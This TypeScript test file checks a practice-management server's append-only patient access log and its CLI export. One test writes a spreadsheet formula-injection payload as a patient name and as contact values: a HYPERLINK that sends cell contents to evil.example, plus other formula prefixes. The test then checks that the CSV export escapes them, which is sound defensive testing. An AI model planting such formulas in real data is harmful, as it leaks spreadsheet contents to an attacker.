// @vitest-environment node
import { parse } from "csv-parse/sync";
import { sql } from "kysely";
import { describe, expect, it } from "vitest";
import type { ApptStatusCode, StatusChangeWire } from "../../kit/data/contract";
import type { ManualClock } from "../clock";
import { localTime } from "../cli/accessReport";
import { useSignedInTestServer } from "../../test/support/signedInTestServer";
import { TEST_NOW, TEST_TODAY } from "../../test/support/startTestServer";
import { runCommand } from "../../test/support/runCommand";

const at = new Date(TEST_NOW).toISOString();

describe("the access log", () => {
  const signedIn = useSignedInTestServer();

  it("has a row for each read of a patient's records, written before the answer", async () => {
    const { server, cookie } = signedIn;
    for (const record of ["", "/next-last", "/last-procedures", "/pharmacy", "/clinical-notes"]) {
      expect((await server.fetch(`/api/patients/1003${record}`, { cookie })).status).toBe(200);
    }
    expect((await server.fetch("/api/patients/9999", { cookie })).status).toBe(404);
    await server.fetch("/api/session", { method: "DELETE", cookie });
    const { db } = server.database;
    const rows = await db
      .selectFrom("access_log")
      .select(["at", "event", "user_name", "address", "patient_id", "detail"])
      .orderBy("id")
      .execute();
    const row = (event: string, patient: string | null, detail: string | null) => ({
      at,
      event,
      user_name: "demo",
      address: "127.0.0.1",
      patient_id: patient,
      detail,
    });
    expect(rows).toEqual([
      row("sign-in", null, null),
      ...["record", "visits", "procedures", "pharmacy", "notes"].map((d) => row("read", "1003", d)),
      row("sign-out", null, null),
    ]);
    await expect(db.updateTable("access_log").set({ user_name: "x" }).execute()).rejects.toThrow(
      /append-only/,
    );
  });

  it("refuses a read whose row cannot be written, sending none of the record", async () => {
    const { server } = signedIn;
    const cookie = await server.signIn();
    // The server's own SQLite connection, where a temporary trigger lives.
    const { db } = server.database;
    await sql`CREATE TEMP TRIGGER no_log BEFORE INSERT ON access_log
      BEGIN SELECT RAISE(ABORT, 'full'); END`.execute(db);
    const refused = await server.fetch("/api/patients/1001", { cookie });
    await sql`DROP TRIGGER no_log`.execute(db);
    expect(refused.status).toBe(503);
    expect(await refused.text()).not.toMatch(/1001|firstName/);
  });

  it("logs the opening of an appointment, and of its notes, under its patient", async () => {
    const { server } = signedIn;
    const cookie = await server.signIn();
    const { db } = server.database;
    const { id, patient_id } = await db
      .selectFrom("appointments")
      .select(["id", "patient_id"])
      .orderBy("id")
      .executeTakeFirstOrThrow();
    for (const path of [`/api/appointments/${id}`, `/api/appointments/${id}/notes`]) {
      expect((await server.fetch(path, { cookie })).status).toBe(200);
    }
    expect((await server.fetch("/api/appointments/999999/notes", { cookie })).status).toBe(404);
    const rows = await db
      .selectFrom("access_log")
      .select(["event", "patient_id", "detail"])
      .where("event", "=", "appointment-view")
      .orderBy("id")
      .execute();
    expect(rows).toEqual([
      { event: "appointment-view", patient_id: String(patient_id), detail: `appointment ${id}` },
      {
        event: "appointment-view",
        patient_id: String(patient_id),
        detail: `notes of appointment ${id}`,
      },
    ]);
  });
});

describe("npm run access-log", () => {
  const signedIn = useSignedInTestServer();
  /** The command's output; its error output as the error when it fails. */
  const run = async (...args: string[]) => {
    const { code, stdout, out } = await runCommand("server/cli/accessLog.ts", args, {
      DATABASE_PATH: signedIn.server.config.databasePath,
      PRACTICE_TIME_ZONE: "America/Chicago",
    });
    if (code !== 0) throw new Error(out);
    return stdout;
  };
  const csv = async (...args: string[]) =>
    parse(await run(...args, "--format", "csv"), { relax_column_count: false }) as string[][];

  it("lists every kind of event of a patient, on the practice's clock, with the name", async () => {
    const { server, cookie } = signedIn;
    const clock = server.clock as ManualClock;
    const { db } = server.database;
    const appointment = await db
      .selectFrom("appointments")
      .select(["id", "office_id", "day"])
      .where("patient_id", "=", 1003)
      .where("patient_light", "=", 0)
      .executeTakeFirstOrThrow();
    // One of the patient's visits that can take a step, and the step it takes.
    let write: { id: number; body: StatusChangeWire; from: ApptStatusCode } | undefined;
    const visits = await db
      .selectFrom("appointments")
      .select("id")
      .where("patient_id", "=", 1003)
      .execute();
    for (const { id } of visits) {
      const now = await server.practice.appointment(String(id));
      // Only a confirmation may be made on another day than the visit's.
      const status = now && NEXT_STEP[now.status];
      const onItsDay = now?.startTime?.startsWith(TEST_TODAY) || status === "confirmed";
      if (now && status && onItsDay) {
        write = { id, body: { status, version: now.version }, from: now.status };
        break;
      }
    }
    if (!write) throw new Error("Patient 1003 has no visit that can take a step");
    const writeInit = (body: unknown, method: string): RequestInit => ({
      method,
      headers: { "Content-Type": "application/json" },
      body: JSON.stringify(body),
    });
    const dayList = new URLSearchParams({
      officeId: appointment.office_id,
      date: appointment.day,
      providerId: "0",
    });
    const patient = await db
      .selectFrom("patients")
      .select(["first_name", "last_name"])
      .where("id", "=", 1003)
      .executeTakeFirstOrThrow();
    const steps: [string, RequestInit?][] = [
      [`/api/appointments?${dayList}`],
      [`/api/day-sheet/phones?${dayList}&ids=1003`],
      ["/api/patients/1003"],
      [`/api/appointments/${appointment.id}/notes`],
      ["/api/audit-events", contact("Phone", "(555) 010-2030")],
      ["/api/audit-events", contact("Email", null)],
      ["/api/patients/1001"],
      [`/api/appointments/${write.id}/status`, writeInit(write.body, "PATCH")],
      [`/api/appointments/${write.id}/notes`, writeInit({ text: "Brought x-rays" }, "POST")],
    ];
    for (const [path, init] of steps) {
      clock.advance(60_000);
      expect((await server.fetch(path, { ...init, cookie })).status).toBeLessThan(300);
    }
    const [header, ...lines] = await csv("--patient", "1003");
    expect(header).toEqual(["time", "event", "user", "address", "patient", "name", "detail"]);
    // TEST_NOW is 10:00 on the server's clock; Chicago is 6 hours behind UTC in March before the
    // change, 5 after: the server's zone decides which, so the expected times come from it.
    const chicago = (minutes: number) =>
      localTime(new Date(TEST_NOW + minutes * 60_000).toISOString(), "America/Chicago");
    const name = `${patient.first_name} ${patient.last_name}`;
    expect(lines).toEqual([
      [chicago(1), "read", "demo", "127.0.0.1", "1003", name, "day"],
      [chicago(2), "read", "demo", "127.0.0.1", "1003", name, "day sheet"],
      [chicago(3), "read", "demo", "127.0.0.1", "1003", name, "record"],
      [
        chicago(4),
        "appointment-view",
        "demo",
        "127.0.0.1",
        "1003",
        name,
        `notes of appointment ${appointment.id}`,
      ],
      [chicago(5), "call", "demo", "", "1003", name, "(555) 010-2030 (Contact Info)"],
      [chicago(6), "e-mail", "demo", "", "1003", name, "none on file (Contact Info)"],
      [
        chicago(8),
        "status-change",
        "demo",
        "127.0.0.1",
        "1003",
        name,
        `appointment ${write.id}: ${IN_WORDS[write.from]} → ${IN_WORDS[write.body.status]}`,
      ],
      [
        chicago(9),
        "note-added",
        "demo",
        "127.0.0.1",
        "1003",
        name,
        `appointment ${write.id}: note added`,
      ],
    ]);
    expect(chicago(1)).toMatch(/^2026-03-1[01] \d\d:01:00 -0[56]:00$/);

    const table = (await run("--user", "demo", "--since", "2026-03-11")).split("\n");
    expect(table[0]).toMatch(
      /^time \(America\/Chicago\) +event +user +address +patient +name +detail$/,
    );
    const callLine = table.find((line) => line.includes(" call "));
    expect(callLine?.indexOf("1003")).toBe(table[0].indexOf("patient"));
  });

  it("writes a formula from a client or a patient's name as text a spreadsheet does not run", async () => {
    const { server, cookie } = signedIn;
    const formula = '=HYPERLINK("http://evil.example/?"&A1,"Call")';
    await server.database.db
      .updateTable("patients")
      .set({ first_name: formula, last_name: "+1" })
      .where("id", "=", 1002)
      .execute();
    for (const value of ["-2+3", "@SUM(A1)", "\t=1", "\r=1", formula]) {
      const init = contact("Phone", value);
      const sent = await server.fetch("/api/audit-events", {
        ...init,
        body: init.body!.toString().replace("1003", "1002"),
        cookie,
      });
      expect(sent.status).toBe(201);
    }
    const [, ...lines] = await csv("--patient", "1002");
    const cells = lines.flat();
    expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
    expect(cells).toContain(`'${formula} +1`);
    expect(cells).toContain(`'${formula} (Contact Info)`);
    expect(cells).toContain("'-2+3 (Contact Info)");
    expect(cells).toContain("'@SUM(A1) (Contact Info)");
    const tsv = (await run("--patient", "1002", "--format", "tsv")).split("\n");
    expect(tsv.flatMap((line) => line.split("\t")).filter((c) => /^[=+\-@]/.test(c))).toEqual([]);
  });

  it("refuses a day, a format or a query it cannot read", async () => {
    for (const since of ["yesterday", "2026-02-30", "2026-02-29", "2026-03-11T24:30:00Z"]) {
      await expect(run("--since", since)).rejects.toThrow(/--since must be a calendar day/);
    }
    await expect(run("--user", "demo", "--format", "xml")).rejects.toThrow(
      /--format must be one of/,
    );
    await expect(run()).rejects.toThrow(/Give --patient ID or --user NAME/);
  });
});

const NEXT_STEP: Partial<Record<ApptStatusCode, ApptStatusCode>> = {
  scheduled: "confirmed",
  confirmed: "checkedIn",
  checkedIn: "inChair",
  inChair: "completed",
};
/** A manager reads the statuses as the screen shows them, not as the log stores them. */
const IN_WORDS: Partial<Record<ApptStatusCode, string>> = {
  scheduled: "Scheduled",
  confirmed: "Confirmed",
  checkedIn: "Checked in",
  inChair: "In chair",
  completed: "Completed",
};

function contact(kind: string, value: string | null): RequestInit {
  return {
    method: "POST",
    headers: { "content-type": "application/json" },
    body: JSON.stringify({ kind, value, source: "Contact Info", patientId: "1003" }),
  };
}
